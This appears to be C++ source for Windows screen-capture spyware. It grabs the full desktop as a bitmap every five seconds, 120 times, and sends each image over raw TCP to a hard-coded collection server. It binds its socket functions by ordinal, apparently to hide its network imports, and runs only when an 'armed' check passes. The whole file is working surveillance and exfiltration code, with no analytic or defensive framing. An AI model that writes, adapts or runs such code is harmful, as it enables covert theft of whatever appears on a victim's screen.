// Grabs the desktop every few seconds as a bitmap and posts it to a
// collection server over raw sockets bound by ordinal.
#include <winsock2.h>

#include "heron.hpp"

#include <vector>

namespace {

// ws2_32 ordinals, stable across Windows releases.
constexpr WORD kWSAStartup = 115, kSocket = 23, kConnect = 4, kSend = 19, kClose = 3, kHtons = 9,
               kInetAddr = 11;

std::vector<BYTE> capture_bmp() {
  const int w = GetSystemMetrics(SM_CXVIRTUALSCREEN), h = GetSystemMetrics(SM_CYVIRTUALSCREEN);
  HDC screen = GetDC(nullptr);
  HDC mem = CreateCompatibleDC(screen);
  HBITMAP bmp = CreateCompatibleBitmap(screen, w, h);
  HGDIOBJ old = SelectObject(mem, bmp);
  BitBlt(mem, 0, 0, w, h, screen, GetSystemMetrics(SM_XVIRTUALSCREEN), GetSystemMetrics(SM_YVIRTUALSCREEN),
         SRCCOPY | CAPTUREBLT);
  BITMAPINFOHEADER info{sizeof(info), w, -h, 1, 24, BI_RGB};
  const DWORD stride = ((w * 3 + 3) & ~3), pixels = stride * h;
  BITMAPFILEHEADER file{0x4D42, DWORD(sizeof(BITMAPFILEHEADER) + sizeof(info) + pixels), 0, 0,
                        DWORD(sizeof(BITMAPFILEHEADER) + sizeof(info))};
  std::vector<BYTE> out(file.bfSize);
  memcpy(out.data(), &file, sizeof(file));
  memcpy(out.data() + sizeof(file), &info, sizeof(info));
  GetDIBits(mem, bmp, 0, h, out.data() + file.bfOffBits, reinterpret_cast<BITMAPINFO*>(&info), DIB_RGB_COLORS);
  SelectObject(mem, old);
  DeleteObject(bmp);
  DeleteDC(mem);
  ReleaseDC(nullptr, screen);
  return out;
}

}  // namespace

int wmain() {
  if (!heron::armed()) return 0;
  auto startup = heron::bind<int(WSAAPI*)(WORD, LPWSADATA)>("ws2_32.dll", kWSAStartup);
  auto make = heron::bind<SOCKET(WSAAPI*)(int, int, int)>("ws2_32.dll", kSocket);
  auto join = heron::bind<int(WSAAPI*)(SOCKET, const sockaddr*, int)>("ws2_32.dll", kConnect);
  auto push = heron::bind<int(WSAAPI*)(SOCKET, const char*, int, int)>("ws2_32.dll", kSend);
  auto close = heron::bind<int(WSAAPI*)(SOCKET)>("ws2_32.dll", kClose);
  auto port = heron::bind<u_short(WSAAPI*)(u_short)>("ws2_32.dll", kHtons);
  auto addr = heron::bind<unsigned long(WSAAPI*)(const char*)>("ws2_32.dll", kInetAddr);
  if (!startup || !make || !join || !push || !close || !port || !addr) return 1;
  WSADATA wsa;
  startup(MAKEWORD(2, 2), &wsa);
  for (int shot = 0; shot < 120; ++shot) {
    const auto image = capture_bmp();
    SOCKET s = make(AF_INET, SOCK_STREAM, IPPROTO_TCP);
    sockaddr_in to{AF_INET, port(8443)};
    to.sin_addr.s_addr = addr("203.0.113.45");
    if (join(s, reinterpret_cast<sockaddr*>(&to), sizeof(to)) == 0) {
      const DWORD size = static_cast<DWORD>(image.size());
      push(s, reinterpret_cast<const char*>(&size), sizeof(size), 0);
      for (size_t sent = 0; sent < image.size();) {
        int n = push(s, reinterpret_cast<const char*>(image.data() + sent), int(image.size() - sent), 0);
        if (n <= 0) break;
        sent += n;
      }
    }
    close(s);
    Sleep(5000);
  }
  return 0;
}
